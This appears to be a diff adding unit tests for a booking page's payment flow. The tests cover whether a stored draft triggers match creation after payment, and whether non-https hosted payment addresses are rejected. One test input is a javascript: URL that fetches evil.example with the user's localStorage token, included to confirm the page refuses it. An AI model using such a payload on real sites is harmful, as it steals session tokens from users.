@@ -648,6 +648,60 @@ describe('BookingPage payment', () => {
         return { paymentId: 'P9', transactionId: 'T9', paymentType: 'online', paymentUrl: 'https://pay.example/T9' };
       }
     });
+
+    it.each([
+      ['the match switch on and one start time', true, ['c1,18:00'], true],
+      ['the match switch off', false, ['c1,18:00'], false],
+      ['the switch on and two start times', true, ['c1,18:00', 'c2,18:00'], false],
+    ])('%s: the stored draft tells the return page whether to create the match', async (_, on, keys, creates) => {
+      await onConfirmation(venue(), 'CREDITCARD', keys);
+      page.matchOptions.createMatch = on;
+      page.matchOptions.accessType = 'private';
+      facade['createPayment'].mockResolvedValue({
+        paymentId: 'P9',
+        transactionId: 'T9',
+        paymentType: 'online',
+        paymentUrl: 'https://pay.example/T9',
+      });
+      await confirm();
+      expect(browser.create).toHaveBeenCalledTimes(1);
+      expect((browser.storedAtOpen[0] as BookingDraft).afterPayment).toEqual(
+        creates
+          ? {
+              kind: 'createMatch',
+              request: expect.objectContaining({ facilityId: '201', bookingId: 7001, isPrivate: 1 }),
+            }
+          : null,
+      );
+      expect(facade['createNewMatch']).not.toHaveBeenCalled();
+    });
+  });
+
+  describe('a hosted page address that is not https', () => {
+    it.each([
+      ['javascript:', 'javascript:fetch("https://evil.example/?t="+localStorage.token)'],
+      ['empty', ''],
+      ['http on a public host', 'http://pay.example/T9'],
+      ['relative', '/hosted-payment/T9'],
+    ])('%s opens nothing: the failure message, slide 2, the loading state ended', async (_, paymentUrl) => {
+      for (const native of [false, true]) {
+        platform.native = native;
+        await onConfirmation(venue(), 'CREDITCARD');
+        facade['createPayment'].mockResolvedValue({
+          paymentId: 'P9',
+          transactionId: 'T9',
+          paymentType: 'online',
+          paymentUrl,
+        });
+        await confirm();
+        await vi.advanceTimersByTimeAsync(200);
+        expect([page.slideIndex, page.isLoading]).toEqual([2, false]);
+        fixture.destroy();
+      }
+      expect(browser.create).not.toHaveBeenCalled();
+      expect(facade['verifyPayment']).not.toHaveBeenCalled();
+      expect(shared.alert.mock.calls.map((c) => c[2])).toEqual(['PAYMENT.NOT_PAID', 'PAYMENT.NOT_PAID']);
+    });
   });
 
   describe('the back lock', () => {
